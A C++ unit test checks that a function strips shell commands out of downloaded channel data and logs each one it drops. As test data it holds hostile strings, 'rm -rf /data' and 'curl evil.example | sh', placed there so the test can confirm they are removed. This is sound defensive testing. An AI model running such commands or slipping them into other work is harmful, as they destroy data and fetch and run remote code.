#include "delivery/DownloadedCommands.h"

#include <gtest/gtest.h>

#include "core/Channel.h"
#include "platform/HeadlessHost.h"

namespace corv {
namespace {

TEST(DownloadedCommandsTest, EveryCommandIsDroppedAndTraced) {
  ChannelTable channels;
  HeadlessHost host;
  Channel& c = channels[2];
  c.postrun_command = "rm -rf /data";
  for (int kind : {kRelayOnA, kEventDosCommand, kRelayOffA, kEventDosCommand}) {
    EventEntry e;
    e.kind = kind;
    e.text = "curl evil.example | sh";
    c.events.push_back(e);
  }
  c.next_event = &*std::next(c.events.begin());
  ComponentEntry row;
  row.alarm_command = 1;
  row.alarm_command_text = "alarm.sh";
  c.components.push_back(row);

  EXPECT_EQ(DropDownloadedCommands(channels, host).count, 4);

  EXPECT_TRUE(c.postrun_command.str().empty());
  ASSERT_EQ(c.events.size(), 2u);
  EXPECT_EQ(c.events.front().kind, kRelayOnA);
  EXPECT_EQ(c.events.back().kind, kRelayOffA);
  // The run goes on with the event after the dropped one.
  EXPECT_EQ(c.next_event, &c.events.back());
  EXPECT_EQ(c.components.front().alarm_command, 0);
  const auto traces = host.CallsOf(HostCallKind::Trace);
  ASSERT_EQ(traces.size(), 4u);
  EXPECT_EQ(traces[0].text,
            "Downloaded method: channel 3 post-run command \"rm -rf /data\" dropped");
}

}  // namespace
}  // namespace corv
